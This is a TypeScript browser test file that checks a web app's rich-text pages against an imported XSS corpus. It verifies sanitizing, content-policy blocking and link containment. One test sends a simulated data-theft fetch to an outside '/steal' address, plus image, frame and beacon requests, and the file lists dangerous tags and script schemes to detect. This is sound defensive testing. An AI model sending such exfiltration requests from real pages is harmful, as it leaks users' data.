import { readFileSync } from 'node:fs'
import { basename, relative } from 'node:path'
import type { BrowserContext, Page } from 'playwright-core'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { APP_URL, closeBrowser, openApp } from './browser'
import { API_CALLS, PICTURES, signInStorage } from './fixtures/back-end'
import { builtRoutes } from './fixtures/built-routes'
import { richTextRoutes, sourceFiles } from './fixtures/rich-text-pages'
import { pool } from './fixtures/pool'
import { OUTSIDE, type Payload, XSS_CORPUS } from './fixtures/xss-corpus'
import { BOXED_FIELDS, MARK, OPENING_QUERY, PARALLEL_PAGES, SIGNED_IN } from './xss-corpus.config'

// Every page that shows server HTML, fed each payload of the corpus in place of its HTML.

afterAll(closeBrowser)

// the stored sign-in of the demo buyer, for the pages only a member reaches
let member: Record<string, string> = {}
beforeAll(async () => {
  if (!SIGNED_IN.length) return
  const page = await openApp('pagesA/login/notelogin')
  try {
    member = await signInStorage(page)
  } finally {
    await page.context().close()
  }
}, 60_000)

const ROUTES = richTextRoutes()
const BOX = '.rd-page:visible .rich-text'

/** Every text of the reply that holds markup, or sits in one of `fields`, becomes the payload. */
function poison(value: unknown, html: string, fields: readonly string[], key = ''): unknown {
  if (typeof value === 'string') return value.includes('<') || fields.includes(key) ? `<p>${MARK}</p>${html}` : value
  if (Array.isArray(value)) return value.map((v) => poison(v, html, fields, key))
  if (value && typeof value === 'object') return Object.fromEntries(Object.entries(value).map(([k, v]) => [k, poison(v, html, fields, k)]))
  return value
}

/**
 * What in the shown box could run script with no policy to stop it: handlers, script addresses,
 * frames, plug-ins and the like. The page's policy would block them too; the box must not need it.
 */
function runnable(el: Element): string[] {
  const found: string[] = []
  for (const node of el.querySelectorAll('*')) {
    const tag = node.tagName.toLowerCase()
    if (['script', 'iframe', 'frame', 'object', 'embed', 'base', 'meta', 'form', 'style', 'link'].includes(tag)) found.push(`<${tag}>`)
    for (const attr of node.attributes) {
      // a browser skips blanks and control characters inside a scheme
      const value = [...attr.value].filter((c) => c.charCodeAt(0) > 0x20).join('').toLowerCase()
      if (attr.name.startsWith('on')) found.push(`<${tag} ${attr.name}>`)
      else if (/^(javascript|data|vbscript):/.test(value) && attr.name !== 'src') found.push(`<${tag} ${attr.name}=${value.slice(0, 30)}>`)
      else if (attr.name === 'srcdoc') found.push(`<${tag} srcdoc>`)
    }
  }
  return found
}

/** Points of the viewport outside the box where something of the box is drawn. */
function drawnOutside(el: Element): string[] {
  const box = el.getBoundingClientRect()
  const found: string[] = []
  for (let x = 2; x < innerWidth; x += 24) {
    for (let y = 2; y < innerHeight; y += 24) {
      if (x >= box.left - 1 && x <= box.right + 1 && y >= box.top - 1 && y <= box.bottom + 1) continue
      const hit = document.elementFromPoint(x, y)
      if (hit && el.contains(hit)) found.push(`${x},${y} <${hit.tagName.toLowerCase()}>`)
    }
  }
  return found
}

// what the page's content policy blocked, as `directive address`
function recordBlocked() {
  const blocked: string[] = []
  ;(window as unknown as { __blocked: string[] }).__blocked = blocked
  document.addEventListener('securitypolicyviolation', (e) => blocked.push(`${e.effectiveDirective} ${e.blockedURI}`))
}
const blockedOn = (page: Page) => page.evaluate(() => (window as unknown as { __blocked?: string[] }).__blocked ?? [])

async function stillInApp(page: Page): Promise<boolean> {
  if (!page.url().startsWith(APP_URL)) return false
  return page.evaluate(() => !!document.querySelector('#app .rd-page')).catch(() => false)
}

const NEVER_REACHED = 'the payload never reached a rich-text box (does the page need an opening query in xss-corpus.config.ts?)'

async function feed(route: string, payload: Payload): Promise<string[]> {
  const problems: string[] = []
  let context: BrowserContext | undefined
  const query = OPENING_QUERY[route]
  const page = await openApp(query ? `${route}?${query}` : route, (p) => {
    context = p.context()
    if (SIGNED_IN.includes(route)) {
      void context.addInitScript((kept) => {
        for (const [key, value] of Object.entries(kept)) localStorage.setItem(key, value)
      }, member)
    }
    p.on('pageerror', (e) => problems.push(`page error ${e.message}`))
    p.on('dialog', (d) => {
      problems.push(`a dialog opened: ${d.message()}`)
      void d.dismiss()
    })
    context.on('page', () => problems.push('a new window opened'))
    void context.addInitScript(recordBlocked)
    p.on('request', (r) => {
      if (r.url().includes('evil.example')) problems.push(`fetched ${r.url()}`)
    })
    // an outside address the box keeps is asked for, and the policy stops it before it leaves
    p.on('requestfinished', (r) => {
      if (r.url().startsWith(OUTSIDE)) problems.push(`fetched ${r.url()}`)
    })
    p.on('requestfailed', (r) => {
      // Chromium reports a request its policy stopped as failed with "csp"
      if (r.url().startsWith(OUTSIDE) && !/csp/i.test(r.failure()?.errorText ?? '')) problems.push(`asked for ${r.url()} (${r.failure()?.errorText})`)
    })
    // a payload's outside picture is still asked for, and seen above, before it is left out
    void context.route(PICTURES, (r) => r.abort())
    void p.route(API_CALLS, async (r) => {
      if (r.request().method() === 'OPTIONS') return r.continue().catch(() => undefined)
      try {
        const response = await r.fetch()
        const json = poison(await response.json(), payload.html, BOXED_FIELDS[route] ?? [])
        await r.fulfill({ response, json })
      } catch {
        // the context closed while the answer was on its way
      }
    })
  })
  try {
    const box = page.locator(BOX).first()
    try {
      await box.getByText(MARK).waitFor({ timeout: 15_000 })
    } catch {
      return [NEVER_REACHED]
    }
    await page.waitForTimeout(300)
    // a box that shows the payload as text holds no outside address to block
    if (payload.blockedBy && (await box.locator(`[src^="${OUTSIDE}"]`).count())) {
      const blocked = await blockedOn(page)
      if (!blocked.some((b) => b.startsWith(`${payload.blockedBy} ${OUTSIDE}`))) problems.push(`the policy did not block it by ${payload.blockedBy} (blocked: ${JSON.stringify(blocked)})`)
    }
    for (const found of await box.evaluate(runnable)) problems.push(`the box holds ${found}`)
    for (const scroll of ['top', 'box'] as const) {
      if (scroll === 'box') await box.evaluate((el) => el.scrollIntoView({ block: 'center' }))
      const points = await box.evaluate(drawnOutside)
      if (points.length) problems.push(`drawn outside the box at ${points.length} points, ${points.slice(0, 3).join('; ')}… (${scroll})`)
    }
    // a tap in the middle of the box, as on a full-screen link, then a tap on every link in it
    await box.click({ position: { x: 10, y: 10 }, timeout: 2000 }).catch(() => undefined)
    await page.waitForTimeout(200)
    if (!(await stillInApp(page))) problems.push(`a tap on the box left the app for ${page.url()}`)
    const links = await box.locator('a, area').count()
    for (let i = 0; i < links && (await stillInApp(page)); i++) {
      await page.locator(BOX).first().locator('a, area').nth(i).evaluate((a: HTMLElement) => a.click()).catch(() => undefined)
      await page.waitForTimeout(200)
      if (!(await stillInApp(page))) problems.push(`link ${i + 1} left the app for ${page.url()}`)
    }
    const ran = await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned).catch(() => undefined)
    if (ran !== undefined) problems.push(`the payload ran (${String(ran)})`)
    return problems
  } finally {
    await context?.close()
  }
}

describe('the XSS and takeover corpus', () => {
  it('finds the pages that show server HTML from the components they use', () => {
    // a second reading, from the templates: a component shows server HTML when its template uses the
    // rich-text box or another such component, by the tag its file name gives
    const files = sourceFiles().filter((f) => f.endsWith('.vue') && !f.includes('/components/rich-text/'))
    const template = (f: string) => readFileSync(f, 'utf8').replace(/^[\s\S]*?<template>/, '')
    const kebab = (name: string) => name.replace(/([a-z0-9])([A-Z])/g, '$1-$2').toLowerCase()
    const showing = new Set(['RichText'])
    const uses = (f: string) => [...showing].some((t) => new RegExp(`<(${t}|${kebab(t)})[\\s>/]`).test(template(f)))
    const components = files.filter((f) => f.includes('/components/'))
    for (let grew = true; grew; ) {
      grew = false
      for (const f of components) {
        if (showing.has(basename(f, '.vue')) || !uses(f)) continue
        showing.add(basename(f, '.vue'))
        grew = true
      }
    }
    const pages = builtRoutes().filter((route) => uses(`src/${route}.vue`))
    expect(pages.length).toBeGreaterThan(0)
    expect(ROUTES).toEqual(pages)
    // server HTML reaches the screen only through the box that cleans it
    expect(files.filter((f) => /\sv-html=/.test(template(f))).map((f) => relative('.', f))).toEqual([])
  })

  it('the policy blocks what a script that got in would reach for: an outside fetch, picture and frame', async () => {
    const route = ROUTES[0]!
    const query = OPENING_QUERY[route]
    const page = await openApp(query ? `${route}?${query}` : route, (p) => void p.context().addInitScript(recordBlocked))
    const outside: string[] = []
    page.on('requestfinished', (r) => {
      if (r.url().startsWith(OUTSIDE)) outside.push(r.url())
    })
    try {
      await page.locator('.rd-page:visible').waitFor()
      const fetched = await page.evaluate((host) => fetch(`${host}/steal`, { method: 'POST', body: 'x', mode: 'no-cors' }).then(() => 'sent', (e) => `refused: ${String(e)}`), OUTSIDE)
      expect(fetched).toMatch(/^refused/)
      await page.evaluate((host) => {
        new Image().src = `${host}/pixel`
        const frame = document.createElement('iframe')
        frame.src = `${host}/frame`
        document.body.append(frame)
        navigator.sendBeacon(`${host}/beacon`, 'x')
      }, OUTSIDE)
      await page.waitForTimeout(500)
      const blocked = await blockedOn(page)
      // a blocked frame is reported by its origin only
      for (const [directive, path] of [['connect-src', '/steal'], ['img-src', '/pixel'], ['frame-src', ''], ['connect-src', '/beacon']]) {
        expect(blocked.some((b) => b.startsWith(`${directive} ${OUTSIDE}${path}`)), `${directive} ${path} in ${JSON.stringify(blocked)}`).toBe(true)
      }
      expect(outside).toEqual([])
    } finally {
      await page.context().close()
    }
  })

  it('no payload runs, nothing is drawn outside the box and no link leaves the app, on every such page', async () => {
    const runs = ROUTES.flatMap((route) => XSS_CORPUS.map((payload) => ({ route, payload })))
    let outcomes = await pool(runs.map(({ route, payload }) => () => feed(route, payload)), PARALLEL_PAGES)
    // on a busy machine a page can take longer than the wait to show its box: such a run is fed again,
    // twice at most, with fewer pages beside it; a page that never shows the payload fails every time
    const missed = (found: string[]) => found.length === 1 && found[0] === NEVER_REACHED
    for (let again = 0; again < 2 && outcomes.some(missed); again++) {
      const before = outcomes
      outcomes = await pool(runs.map(({ route, payload }, i) => () => (missed(before[i]!) ? feed(route, payload) : Promise.resolve(before[i]!))), 4)
    }
    const problems = outcomes.flatMap((found, i) => found.map((p) => `${runs[i]!.route} / ${runs[i]!.payload.name}: ${p}`))
    expect(problems).toEqual([])
  }, 1_200_000)
})
